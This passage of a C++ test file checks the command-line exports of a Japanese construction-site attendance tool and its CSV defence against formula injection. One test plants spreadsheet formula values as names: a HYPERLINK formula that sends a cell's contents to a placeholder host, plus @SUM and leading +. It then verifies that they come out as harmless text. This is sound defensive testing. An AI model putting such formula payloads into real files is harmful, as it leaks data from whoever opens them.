    // of the caller: with the two data-dir entries added it is third from the end, as in 4 + 2 = 6
    // entries with the path at index 3. A successful command prints just that path and a newline.
    auto run = [&](QStringList args) {
        const CliRun r = runCli(args << "--data-dir" << dir);
        EXPECT_EQ(r.exitCode, 0) << args.join(' ').toStdString() << ": " << r.err.toStdString();
        EXPECT_EQ(r.out, args.at(args.size() - 3) + QLatin1Char('\n'));
        return r;
    };
    run({"demen", "2025-05", "--xlsx", path("d.xlsx")});
    EXPECT_EQ(sheetOf(readXlsx(path("d.xlsx")), 0).value("rows").toArray().size(), 2 + 6 + 1);
    run({"demen", "2025-05", "--pdf", path("d.pdf")});
    EXPECT_NEAR(pdfInfo(path("d.pdf")).width, 841.89, 0.1);
    EXPECT_TRUE(pdfText(path("d.pdf")).contains(QStringLiteral("田中さん")));
    // Limited to one site, the title carries the site's name after the month.
    run({"demen", "2025-05", "--site", "s1", "--xlsx", path("site.xlsx")});
    EXPECT_EQ(rowOf(sheetOf(readXlsx(path("site.xlsx")), 0), 0).at(0).toObject().value("value").toString(),
              "出面表　2025年5月　本町ビル");

    run({"statement", "c1", "2025-05", "--xlsx", path("s.xlsx")});
    const QJsonObject statement = readXlsx(path("s.xlsx"));
    // Only the requested company is in the book, where the direct writer call with both statements
    // gave two sheets.
    ASSERT_EQ(statement.value("sheets").toArray().size(), 1);
    EXPECT_EQ(sheetOf(statement, 0).value("name").toString(), "東和建設");
    run({"statement", "c2", "2025-05", "--pdf", path("s.pdf")});
    EXPECT_EQ(pdfInfo(path("s.pdf")).pages, 1);
    EXPECT_TRUE(pdfText(path("s.pdf")).contains(QStringLiteral("山川組")));

    run({"overtime", "2025-05", "--xlsx", path("o.xlsx")});
    EXPECT_EQ(sheetOf(readXlsx(path("o.xlsx")), 0).value("rows").toArray().size(), 3 + 2);
    run({"overtime", "2025-05", "--csv", path("o.csv")});
    // The expected text is built from a fresh fixture() in memory, so equal bytes also show that
    // the records came through saving and loading unchanged.
    EXPECT_EQ(readFile(path("o.csv")), overtimeCsv(overtimeWatch(fixture(), kMay)).toUtf8());

    // Mistakes in the command line end with exit code 2: two output options at once, or an option
    // that the command does not have, as --pdf for overtime.
    const struct {
        QStringList args;
        const char* message;
    } bad[] = {
        {{"demen", "2025-05", "--xlsx", path("x.xlsx"), "--pdf", path("x.pdf")}, "出力先は1つだけ指定してください"},
        {{"statement", "c1", "2025-05", "--csv", path("x.csv"), "--xlsx", path("x.xlsx")},
         "出力先は1つだけ指定してください"},
        {{"overtime", "2025-05", "--xlsx", path("x.xlsx"), "--csv", path("x.csv")}, "出力先は1つだけ指定してください"},
        {{"overtime", "2025-05", "--pdf", path("x.pdf")}, "不明なオプションです"},
    };
    for (const auto& c : bad) {
        SCOPED_TRACE(c.args.join(' ').toStdString());
        const CliRun r = runCli(c.args + QStringList{"--data-dir", dir});
        EXPECT_EQ(r.exitCode, 2);
        EXPECT_TRUE(r.err.contains(QString::fromUtf8(c.message))) << r.err.toStdString();
    }
    // Here the command line is valid and the writing fails, which gives exit code 1. The message
    // must name the target, and standard output stays empty because the path is printed only after
    // success.
    const struct {
        QStringList args;
        QString target;
    } failing[] = {
        {{"demen", "2025-05", "--pdf", dir + "/data.json"}, dir + "/data.json"},
        {{"statement", "c1", "2025-05", "--xlsx", path("none/s.xlsx")}, path("none/s.xlsx")},
        {{"overtime", "2025-05", "--xlsx", dir + "/data.json"}, dir + "/data.json"},
    };
    for (const auto& c : failing) {
        SCOPED_TRACE(c.args.join(' ').toStdString());
        const CliRun r = runCli(c.args + QStringList{"--data-dir", dir});
        EXPECT_EQ(r.exitCode, 1);
        EXPECT_TRUE(r.err.contains(c.target)) << r.err.toStdString();
        EXPECT_TRUE(r.out.isEmpty());
    }
    // The x files belong to the rejected command lines, so none of them may have been started;
    // "none" is the folder that a failing run must not create.
    for (const char* name : {"x.xlsx", "x.pdf", "x.csv", "none"}) EXPECT_FALSE(QFile::exists(path(name))) << name;
    EXPECT_EQ(snapshotTree(dir), before);
}

// Names that a spreadsheet program would run as formulas are text in every
// month-end CSV, read back as such a program splits a CSV.
TEST(MonthEndCsvCells, FormulaNamesStayText) {
    Data d = monthEndData();
    // Also holds quotes and a comma, so the CSV quoting has to work before the first character of
    // the cell can be judged.
    const QString formula = QStringLiteral("=HYPERLINK(\"http://x\"&A1,\"詳細\")");
    d.employees[0].name = formula;                                     // 佐藤
    d.externalSupports[0].name = QStringLiteral("@SUM(1+1)");          // 高橋
    d.externalSupportCompanies[0].name = QStringLiteral("+東和建設");  // his company
    const std::vector<SupportStatement> statements = supportStatements(d, kMay);
    // The overtime table lists employees only, so of the three names it can show just the one
    // starting with "=".
    const QString texts[] = {attendanceCsv(attendanceSheet(d, kMay)), statementsCsv(statements),
                             overtimeCsv(overtimeWatch(d, kMay))};
    QTemporaryDir tmp;
    for (const QString& text : texts) {
        const QString path = tmp.filePath(QStringLiteral("month.csv"));
        writeFile(path, text.toUtf8());
        // Prints each cell as JSON on a line of its own. Line breaks and quotes inside a cell come
        // out escaped, so a line is exactly one cell and its second character is the first of the
        // cell. utf-8-sig drops a byte order mark that would otherwise stick to the first cell.
        const QByteArray cells =
            runPython(QStringLiteral("import csv, json, sys\n"
                                     "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                     "    for row in csv.reader(f):\n"
                                     "        for cell in row:\n"
                                     "            print(json.dumps(cell, ensure_ascii=False))\n"),
                      {path});
        // Cut to 300 bytes to keep a failure message readable.
        SCOPED_TRACE(cells.left(300).toStdString());
        for (const QByteArray& line : cells.split('\n')) {
            // A cell (as JSON text) that starts with a formula character.
            for (const char* start : {"\"=", "\"@", "\"+"}) EXPECT_FALSE(line.startsWith(start)) << line.toStdString();
        }
        // Guards the loop above, which would also pass if the names were not in the file. At least
        // one must be there with an apostrophe in front, the mark that keeps it text. One is
        // enough, since not each table holds all three names.
        EXPECT_TRUE(cells.contains("\"'=HYPERLINK") || cells.contains("\"'@SUM") || cells.contains("\"'+"))
            << "no formula name in this file";
    }
}
